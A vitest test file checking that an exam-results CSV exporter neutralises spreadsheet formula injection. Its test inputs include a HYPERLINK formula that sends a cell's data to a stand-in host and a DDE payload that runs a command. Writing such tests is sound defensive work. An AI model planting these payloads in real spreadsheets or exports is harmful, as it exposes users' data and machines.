import { describe, expect, it } from 'vitest';
import type { ResultRow } from '../store/queries/exam_tables';
import { resultsCsv } from './results_report';

function row(overrides: Partial<ResultRow>): ResultRow {
  return {
    registration_id: 'S-1',
    name: null,
    class_id: 'C1',
    student_id: 1,
    total_questions: 12,
    total_answers: 12,
    score: 20,
    attempt_datetime: '2026-05-02 09:15:00',
    received_at: '2026-05-02T07:16:00.000Z',
    recording_file: null,
    recording_size: null,
    recording_sha256: null,
    received_again: 0,
    last_received_again_at: null,
    max_score: 24,
    implausible: null,
    received_after_close: 0,
    brought_by: null,
    ...overrides,
  };
}

/** The first data line's cells up to the class, as a spreadsheet would read them. */
function firstCells(r: ResultRow): string {
  return resultsCsv([r]).split('\r\n')[1]!.split(',C1,')[0]!;
}

describe('resultsCsv', () => {
  it.each([
    ['a formula', { name: '=HYPERLINK("http://x.example/?"&A1,"click")' }, `S-1,"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`],
    ['a command after +', { name: "+cmd|' /C calc'!A0" }, `S-1,'+cmd|' /C calc'!A0`],
    ['a sum after -', { name: '-2+3' }, `S-1,'-2+3`],
    ['a function after @', { name: '@SUM(1+1)' }, `S-1,'@SUM(1+1)`],
    ['a registration ID that is a formula', { registration_id: '=1+2' }, `'=1+2,`],
  ])('writes %s as text that a spreadsheet does not run', (_case, overrides, expected) => {
    expect(firstCells(row(overrides))).toBe(expected);
  });

  it.each([
    ['a sign inside a name', { name: 'Ama Owusu-Ansah = top' }, 'S-1,Ama Owusu-Ansah = top'],
    ['a plain negative number', { name: '-12' }, 'S-1,-12'],
  ])('leaves %s as it is', (_case, overrides, expected) => {
    expect(firstCells(row(overrides))).toBe(expected);
  });

  it('leaves numbers, times and the header as they were, who brought a result by hand in the last column', () => {
    expect(resultsCsv([row({ score: 0 }), row({ registration_id: 'S-2', brought_by: 'Ms Ada' })]).split('\r\n')).toEqual([
      'registration_id,name,class_id,score,max_score,total_answers,total_questions,attempt_datetime,' +
        'received_at,recording,recording_bytes,recording_sha256,flags,brought_by_hand',
      'S-1,,C1,0,24,12,12,2026-05-02 09:15:00,2026-05-02T07:16:00.000Z,,,,,',
      'S-2,,C1,20,24,12,12,2026-05-02 09:15:00,2026-05-02T07:16:00.000Z,,,,,Ms Ada',
      '',
    ]);
  });
});
